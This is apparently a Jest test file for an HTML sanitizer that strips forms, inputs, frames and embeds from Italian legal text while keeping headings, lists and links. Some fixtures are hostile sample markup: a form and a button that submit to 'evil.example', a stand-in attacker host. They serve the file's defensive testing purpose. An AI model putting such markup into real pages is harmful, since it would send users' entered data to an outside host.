import { sanitizeLegalHtml } from './legal-html';

/** The fragment as the page would hold it once rendered. */
function rendered(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = sanitizeLegalHtml(html);
  return host;
}

describe('sanitizeLegalHtml', () => {
  // Each row holds a name for the test title, the markup to insert, and a selector list of the
  // tags that must not survive.
  it.each([
    [
      'a form with its fields',
      '<form action="https://evil.example/steal"><input name="cf"> Invia</form>',
      'form, input',
    ],
    ['a text input', '<input type="text" value="nome">', 'input'],
    ['a hidden input', '<input type="hidden" name="t" value="x">', 'input'],
    ['a button', '<button type="submit" formaction="https://evil.example">Accetta</button>', 'button'],
    ['a text area', '<textarea>scrivi qui</textarea>', 'textarea'],
    [
      'a choice list',
      '<select><optgroup label="g"><option>Sì</option></optgroup></select>',
      'select, optgroup, option',
    ],
    ['a list of suggestions', '<datalist id="d"><option value="a"></option></datalist>', 'datalist, option'],
    [
      'a labelled field set',
      '<fieldset><legend>Dati</legend><label>Nome</label></fieldset>',
      'fieldset, legend, label',
    ],
    ['a form result', '<output name="o">3</output>', 'output'],
    ['a disclosure widget', '<details open><summary>Apri</summary>testo</details>', 'details, summary'],
    ['a dialog', '<dialog open>Conferma?</dialog>', 'dialog'],
    ['media with controls', '<video controls src="v.mp4"></video><audio controls src="a.mp3"></audio>', 'video, audio'],
    ['a frame', '<iframe src="https://example.com"></iframe>', 'iframe'],
    ['an embedded object', '<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
  ])('removes %s, keeping the text around it', (_, fragment, removed) => {
    const host = rendered(`<div>prima ${fragment} dopo</div>`);
    // A comma in the selector list means "or", so one surviving tag from the row is enough to
    // fail.
    expect(host.querySelectorAll(removed)).toHaveLength(0);
    // Text inside the removed element may stay or go, since `.*` accepts both: an input leaves
    // just two spaces between the words.
    expect(host.textContent).toMatch(/^prima .*dopo$/);
  });

  it('keeps the document itself: headings, paragraphs, lists, links and pictures', () => {
    const html =
      '<h2 id="a">Titolo</h2><p>Testo <strong>forte</strong> e <em>enfasi</em>.</p>' +
      '<ul><li>uno</li></ul><ol><li>due</li></ol><a href="https://www.agcm.it/">AGCM</a><img src="a.png" alt="">';
    const host = rendered(html);
    expect(host.querySelectorAll('h3, p, strong, em, ul, ol, li, a, img')).toHaveLength(10);
    expect(host.querySelector('a')?.getAttribute('href')).toBe('https://www.agcm.it/');
  });

  it("puts the document's headings one level under the screen's own h1, keeping their ids", () => {
    const host = rendered('<h1>A</h1><h2 id="b">B <em>c</em></h2><h6>F</h6>');
    expect([...host.children].map((h) => [h.tagName, h.id, h.innerHTML])).toEqual([
      ['H2', '', 'A'],
      ['H3', 'b', 'B <em>c</em>'],
      ['H6', '', 'F'],
    ]);
  });
});
